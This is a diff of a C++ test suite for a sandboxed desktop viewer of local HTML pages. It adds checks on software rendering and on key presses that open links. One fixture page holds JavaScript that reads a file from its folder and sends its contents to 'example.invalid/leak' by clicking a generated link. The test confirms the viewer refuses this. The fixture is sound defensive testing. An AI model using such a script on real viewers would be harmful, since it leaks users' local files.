@@ -2,14 +2,18 @@
 // the page's script navigation, its frame from another origin, its redirect and its image
 // through a symbolic link out of the folder are all refused while the page stays; a click on a
 // link through that symbolic link is refused too; a click on a secure web link reaches the
-// desktop's opener (a fake xdg-open on PATH that records what it was given). Each window has
-// an off-the-record profile of its own, a closed window is released, and folders that would
-// open the whole disk or the home are refused.
+// desktop's opener (a fake xdg-open on PATH that records what it was given). A key press opens
+// only the link that had the focus when the key went down: neither an address the page makes
+// and clicks on that key, carrying a file of its folder, nor one it gives the link afterwards. Each
+// window has an off-the-record profile of its own, a closed window is released, and folders that
+// would open the whole disk or the home are refused.
 
 #include "Torvane/runs/ArtifactFileWindow.h"
+#include "Torvane/runs/ArtifactPages.h"
 #include "Torvane/runs/ArtifactViewController.h"
 #include "tests/desktop/PeerApp.h"
 
+#include <QColor>
 #include <QDir>
 #include <QElapsedTimer>
 #include <QFile>
@@ -20,9 +24,10 @@
 #include <QQmlExtensionPlugin>
 #include <QQuickWindow>
 #include <QTemporaryDir>
-#include <QtWebEngineQuick/QQuickWebEngineProfile>
-#include <QtWebEngineQuick/qtwebenginequickglobal.h>
+#include <cstdlib>
 #include <gtest/gtest.h>
+#include <string>
+#include <vector>
 #include <xcb/xcb.h>
 #include <xcb/xtest.h>
 
@@ -88,6 +93,39 @@ window.onload = () => {
 };
 </script></body></html>)";
 
+// A page that answers Return with what a script can do with it: it clicks a link of its own to
+// an address carrying a file of its folder, and gives the focused link another address; both
+// once. A pointer click on the page's empty part puts the focus on the link, and after that
+// first Return also gives the link a new address.
+const char* keyPage = R"(<!doctype html>
+<html><head><title>start</title>
+<style>a { display: block; font-size: 40px; margin: 30px; }</style></head>
+<body>
+<a id="web" href="https://example.invalid/clicked">on the web</a>
+<script>
+let secret = null, armed = true, clicks = 0;
+fetch("secret.txt").then((r) => r.text()).then((t) => {
+  secret = t;
+  document.title = "ready";
+});
+document.addEventListener("click", (e) => {
+  if (e.detail === 0) return; // a key's or a script's click, not the pointer's
+  const web = document.getElementById("web");
+  if (!armed) web.href = "https://example.invalid/second";
+  if (e.target !== web) web.focus();
+  document.title = "clicked:" + (++clicks) + ":" + document.activeElement.id;
+});
+document.addEventListener("keydown", (e) => {
+  if (e.key !== "Enter" || !armed) return;
+  armed = false;
+  const leak = document.createElement("a");
+  leak.href = "https://example.invalid/leak?d=" + encodeURIComponent(secret);
+  document.body.appendChild(leak);
+  leak.click();
+  document.getElementById("web").href = "https://example.invalid/changed";
+});
+</script></body></html>)";
+
 // Pointer input as the X server gets it from a device.
 struct Pointer {
     xcb_connection_t* conn = xcb_connect(nullptr, nullptr);
@@ -102,7 +140,66 @@ struct Pointer {
         xcb_test_fake_input(conn, XCB_BUTTON_RELEASE, 1, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
         xcb_flush(conn);
     }
+    // Return, on the key the server's keyboard map gives it.
+    void pressReturn() {
+        const xcb_setup_t* setup = xcb_get_setup(conn);
+        const auto first = setup->min_keycode;
+        const std::uint8_t count = setup->max_keycode - first + 1;
+        auto* map = xcb_get_keyboard_mapping_reply(
+            conn, xcb_get_keyboard_mapping(conn, first, count), nullptr);
+        ASSERT_NE(map, nullptr);
+        const xcb_keysym_t* syms = xcb_get_keyboard_mapping_keysyms(map);
+        std::uint8_t code = 0;
+        for (int k = 0; k < count && code == 0; ++k) {
+            if (syms[k * map->keysyms_per_keycode] == 0xff0d) { // XK_Return
+                code = std::uint8_t(first + k);
+            }
+        }
+        free(map);
+        ASSERT_NE(code, 0);
+        xcb_test_fake_input(conn, XCB_KEY_PRESS, code, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
+        xcb_test_fake_input(conn, XCB_KEY_RELEASE, code, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
+        xcb_flush(conn);
+    }
 };
+
+// The libraries of this process whose file name holds one of `names`.
+std::vector<std::string> mappedLibraries(const std::vector<std::string>& names) {
+    std::vector<std::string> found;
+    QFile maps(QStringLiteral("/proc/self/maps"));
+    if (!maps.open(QIODevice::ReadOnly)) {
+        return {"(no /proc/self/maps)"};
+    }
+    for (const auto& line : QString::fromUtf8(maps.readAll()).split(u'\n')) {
+        const auto file = line.section(u'/', -1).toStdString();
+        for (const auto& name : names) {
+            if (file.find(name) != std::string::npos &&
+                std::find(found.begin(), found.end(), file) == found.end()) {
+                found.push_back(file);
+            }
+        }
+    }
+    return found;
+}
+
+// The colour of the screen at a point, as the X server shows it.
+QColor screenColourAt(QPoint at) {
+    xcb_connection_t* c = xcb_connect(nullptr, nullptr);
+    const xcb_window_t root = xcb_setup_roots_iterator(xcb_get_setup(c)).data->root;
+    auto* image =
+        xcb_get_image_reply(c,
+                            xcb_get_image(c, XCB_IMAGE_FORMAT_Z_PIXMAP, root, std::int16_t(at.x()),
+                                          std::int16_t(at.y()), 1, 1, ~0u),
+                            nullptr);
+    QColor colour;
+    if (image && xcb_get_image_data_length(image) >= 4) {
+        const auto* p = xcb_get_image_data(image); // BGRX on a 24-bit screen
+        colour = QColor(p[2], p[1], p[0]);
+    }
+    std::free(image);
+    xcb_disconnect(c);
+    return colour;
+}
 
 class ArtifactPageTest : public ::testing::Test {
 protected:
@@ -125,6 +222,7 @@ protected:
         QFile::setPermissions(opener, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
         qputenv("PATH", (dir.filePath("bin") + ":" + qgetenv("PATH")).toUtf8());
         engine.addImportPath(QStringLiteral(":/qt/qml"));
+        ArtifactPages::prepare(engine);
     }
     void TearDown() override {
         ArtifactFileWindow::closeAll();
@@ -142,6 +240,36 @@ protected:
 };
 
 } // namespace
+
+// First: no test before it has loaded the web engine.
+// The app starts no web engine before its application object and shows its views in software:
+// the first page loads the web engine late, draws on screen, and brings no OpenGL with it.
+TEST_F(ArtifactPageTest, AWebEngineStartedWithTheFirstPageDrawsItInSoftwareWithoutOpenGL) {
+    const std::vector<std::string> web = {"libQt6WebEngine"};
+    // An OpenGL implementation (Mesa's drivers and the compiler they bring), not the small
+    // dispatch libraries that Qt links anyway.
+    const std::vector<std::string> gl = {"_mesa.so", "_dri.so", "libgallium", "libLLVM",
+                                         "libglapi"};
+    ASSERT_EQ(mappedLibraries(web), std::vector<std::string>{}) << "no page has opened yet";
+    QDir().mkpath(dir.filePath("blue"));
+    write(
+        dir.filePath("blue/index.html"),
+        "<html><head><title>blue</title></head><body style=\"background:#2060c0\"></body></html>");
+    const QUrl page = QUrl::fromLocalFile(dir.filePath("blue/index.html"));
+    ASSERT_EQ(ArtifactFileWindow::open(engine, page), ArtifactFileWindow::Outcome::opened);
+    QQuickWindow* window = ArtifactFileWindow::window(page);
+    ASSERT_TRUE(window);
+    EXPECT_NE(mappedLibraries(web), std::vector<std::string>{}) << "the page loads the engine";
+    ASSERT_TRUE(spinUntil([&] { return window->title() == "blue"; }));
+    const QPoint centre = window->mapToGlobal(QPoint(window->width() / 2, window->height() / 2));
+    QColor shown;
+    EXPECT_TRUE(spinUntil([&] {
+        shown = screenColourAt(centre);
+        return shown == QColor(0x20, 0x60, 0xc0);
+    })) << "the page's colour never reached the screen: "
+        << shown.name().toStdString();
+    EXPECT_EQ(mappedLibraries(gl), std::vector<std::string>{});
+}
 
 TEST_F(ArtifactPageTest, ThePagesOwnAttemptsAreRefusedAndOnlyTheUsersClickReachesTheBrowser) {
     const QUrl index = QUrl::fromLocalFile(site + "/index.html");
@@ -204,6 +332,52 @@ TEST_F(ArtifactPageTest, ThePagesOwnAttemptsAreRefusedAndOnlyTheUsersClickReache
     EXPECT_EQ(web->property("url").toUrl(), index);
 }
 
+TEST_F(ArtifactPageTest, AKeyOpensOnlyTheLinkThatHadTheFocusWhenItWentDown) {
+    write(site + "/keys.html", keyPage);
+    write(site + "/secret.txt", "the file's text");
+    const QUrl keys = QUrl::fromLocalFile(site + "/keys.html");
+    ASSERT_EQ(ArtifactFileWindow::open(engine, keys), ArtifactFileWindow::Outcome::opened);
+    QQuickWindow* window = ArtifactFileWindow::window(keys);
+    ASSERT_NE(window, nullptr);
+    auto* controller = window->findChild<ArtifactViewController*>();
+    auto* web = window->findChild<QQuickItem*>("artifactWebView");
+    ASSERT_TRUE(controller && web);
+    std::vector<QString> refused;
+    QObject::connect(controller, &ArtifactViewController::navigationRefused,
+                     [&](const QUrl& url, bool) { refused.push_back(url.toString()); });
+    const auto title = [&] { return web->property("title").toString(); };
+    ASSERT_TRUE(spinUntil([&] { return title() == "ready"; })) << title().toStdString();
+    ASSERT_TRUE(spinUntil([&] { return window->isActive(); }));
+
+    // Into the page's empty part, far below its one link: the link takes the focus.
+    Pointer pointer;
+    pointer.moveTo(window->mapToGlobal(QPoint(window->width() / 2, window->height() - 40)));
+    pointer.click();
+    ASSERT_TRUE(spinUntil([&] { return title() == "clicked:1:web"; })) << title().toStdString();
+
+    // The first Return: the page's own link with the file's text, and the address it gave the
+    // focused link after the key went down, are both refused.
+    pointer.pressReturn();
+    const auto wasRefused = [&](const QString& prefix) {
+        return std::any_of(refused.begin(), refused.end(),
+                           [&](const QString& url) { return url.startsWith(prefix); });
+    };
+    ASSERT_TRUE(spinUntil([&] {
+        return wasRefused("https://example.invalid/leak?d=the file") &&
+               wasRefused("https://example.invalid/changed");
+    })) << refused.size();
+    EXPECT_EQ(openedText(), "");
+
+    // The link gets a new address before the next key goes down: Return opens that one.
+    pointer.click();
+    ASSERT_TRUE(spinUntil([&] { return title() == "clicked:2:web"; })) << title().toStdString();
+    pointer.pressReturn();
+    ASSERT_TRUE(spinUntil([&] { return !openedText().isEmpty(); }));
+    spinUntil([] { return false; }, 300);
+    EXPECT_EQ(openedText(), "https://example.invalid/second\n");
+    EXPECT_EQ(web->property("url").toUrl(), keys);
+}
+
 TEST_F(ArtifactPageTest, EachWindowHasItsOwnOffTheRecordProfileAndAClosedWindowIsReleased) {
     QDir().mkpath(dir.filePath("other"));
     write(dir.filePath("other/page.html"), "<html><title>other</title></html>");
@@ -218,12 +392,21 @@ TEST_F(ArtifactPageTest, EachWindowHasItsOwnOffTheRecordProfileAndAClosedWindowI
 
     QPointer<QQuickWindow> a = ArtifactFileWindow::window(first);
     QPointer<QQuickWindow> b = ArtifactFileWindow::window(second);
-    auto* profileA = a->findChild<QQuickWebEngineProfile*>();
-    auto* profileB = b->findChild<QQuickWebEngineProfile*>();
+    // The web engine's own types are the web module's: read through their properties.
+    const auto profileOf = [](QObject* window) -> QObject* {
+        for (auto* child : window->findChildren<QObject*>()) {
+            if (child->inherits("QQuickWebEngineProfile")) {
+                return child;
+            }
+        }
+        return nullptr;
+    };
+    auto* profileA = profileOf(a);
+    auto* profileB = profileOf(b);
     ASSERT_TRUE(profileA && profileB);
     EXPECT_NE(profileA, profileB);
-    EXPECT_TRUE(profileA->isOffTheRecord());
-    EXPECT_TRUE(profileB->isOffTheRecord());
+    EXPECT_TRUE(profileA->property("offTheRecord").toBool());
+    EXPECT_TRUE(profileB->property("offTheRecord").toBool());
     ASSERT_TRUE(spinUntil([&] { return b->title() == "other"; }));
 
     a->close();
@@ -242,13 +425,18 @@ TEST_F(ArtifactPageTest, APageWhoseFolderIsTheDiskOrTheHomeIsRefused) {
     }
     EXPECT_EQ(ArtifactFileWindow::open(engine, QUrl("https://example.com/page.html")),
               ArtifactFileWindow::Outcome::refused);
+    // An engine that cannot build the window (it does not find the app's modules) refuses too.
+    QQmlEngine bare;
+    bare.setImportPathList({});
+    EXPECT_EQ(ArtifactFileWindow::open(bare, QUrl::fromLocalFile(site + "/index.html")),
+              ArtifactFileWindow::Outcome::refused);
     EXPECT_EQ(ArtifactFileWindow::count(), 0u);
 }
 
 int main(int argc, char** argv) {
-    // The app's views draw with Qt Quick's software renderer; the pages do too.
-    QQuickWindow::setGraphicsApi(QSGRendererInterface::Software);
-    QtWebEngineQuick::initialize();
+    // As in the app: the views draw with Qt Quick's software renderer, and the web engine starts
+    // with the first page, after the application object.
+    ArtifactPages::chooseRenderer();
     QGuiApplication app(argc, argv);
     return torvane::testing::runDesktopTests(argc, argv);
 }
